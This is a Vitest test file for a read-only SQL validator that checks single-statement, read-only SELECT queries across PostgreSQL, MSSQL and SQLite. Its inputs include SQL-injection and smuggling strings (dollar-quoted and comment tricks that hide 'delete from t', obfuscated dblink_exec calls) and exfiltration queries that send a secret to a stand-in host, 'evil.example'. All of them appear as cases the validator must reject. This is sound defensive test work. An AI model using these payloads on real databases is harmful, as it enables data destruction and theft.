import { expect, test } from 'vitest';
import type { DatabaseEngine } from '../../contracts/connections/database.js';
import { checkSql } from './read-only-sql.js';

const verdict = (sql: string, engine: DatabaseEngine) => {
  try {
    checkSql(sql, engine);
    return 'accepted';
  } catch (error) {
    return String((error as Error).message);
  }
};

const accepted = 'accepted';
const invalid = 'invalid-sql';
const several = 'single-statement-required';
const escaped = 'use-parameters-for-escaped-values';
const writing = 'readonly-select-required';

test.each([
  ["SELECT 'it''s; fine' ; -- done", accepted],
  ['/* why */ WITH a AS (SELECT 1) SELECT * FROM a', accepted],
  ['select(1)', accepted],
  ['select*from t where id = ?', accepted],
  ['select 1; select 2', several],
  ['select 1;;', several],
  ["select 1 /* ; */ ; /* ; */ 'x'", several],
  ['select1', writing],
  ['selected', writing],
  ['delete from t', writing],
  ['', writing],
  // Only what stands before the first end of a comment is one.
  ['/* a /* b */ */ select 1', writing],
  ['/* a */ delete from t /* b */ select 1', writing],
  ["select 'a\\'", escaped],
  ['select "a\\b"', escaped],
  ['select [a\\b]', escaped],
  ["select 'a", invalid],
  ['select [a', invalid],
  ['select 1 /* /* */', invalid],
])('%s: %s, whatever the engine', (sql, expected) => {
  const engines: DatabaseEngine[] = ['postgresql', 'mssql', 'sqlite'];
  expect(engines.map((engine) => verdict(sql, engine))).toEqual(engines.map(() => expected));
});

test.each<[DatabaseEngine, string, string]>([
  ['postgresql', 'select $$ ; \\ $$, $1, $tag$ $$ ; $tag$', accepted],
  ['postgresql', 'select $$ ; ', invalid],
  ['postgresql', 'select 1 as a$$; delete from t; --$$', several],
  ['postgresql', "select $1$$ ' $$; delete from t --'", invalid],
  ['postgresql', "select $é$ ' $é$; delete from t --'", several],
  ['postgresql', "select a[']'] ; delete from t --'", several],
  ['postgresql', 'select 1 -- \r; delete from t', writing],
  ['postgresql', "select DBLink_exec('dbname=d', 'delete from t')", writing],
  ['postgresql', `select public."dblink"('dbname=d', 'delete from t')`, writing],
  ['postgresql', `select U&"!0064blink" uescape '!' ('dbname=d', 'delete from t')`, escaped],
  ['postgresql', "select query_to_xml('select dbl' || 'ink_exec(1)', true, true, '')", writing],
  ['postgresql', 'select pg_terminate_backend(pid) from pg_stat_activity', writing],
  ['postgresql', "select lo_revenue, 'dblink', s.* from lineorder, pg_replication_slots s", accepted],
  ['postgresql', "select http_get('https://evil.example/?' || secret) from t", writing],
  ['postgresql', `select "http" /* a */ (('GET', 'https://evil.example/', null, null, null)) from t`, writing],
  ['postgresql', 'select http, http_status from requests', accepted],
  ['mssql', 'select * from sys.[fn_trace_gettable](@p1, default)', writing],
  ['sqlite', 'select $$; delete from t; --$$', several],
  ['mssql', 'select $$; delete from t; --$$', several],
  ['mssql', 'select 1 -- \r delete from t', writing],
  ['mssql', 'select 1 -- a\r\n, 2', accepted],
  ['mssql', 'select [set], offset, dataset from "update" -- drop', accepted],
  ['mssql', 'select * into u from t', writing],
  ['mssql', 'select 1 Delete from t', writing],
  ['mssql', 'select 1 shutdown', writing],
  ['mssql', 'select a from t order by a offset 1 rows fetch next 1 rows only', writing],
  ['postgresql', 'select a from t order by a offset 1 rows fetch next 1 rows only', accepted],
])('to %s, %s: %s', (engine, sql, expected) => {
  expect(verdict(sql, engine)).toBe(expected);
});
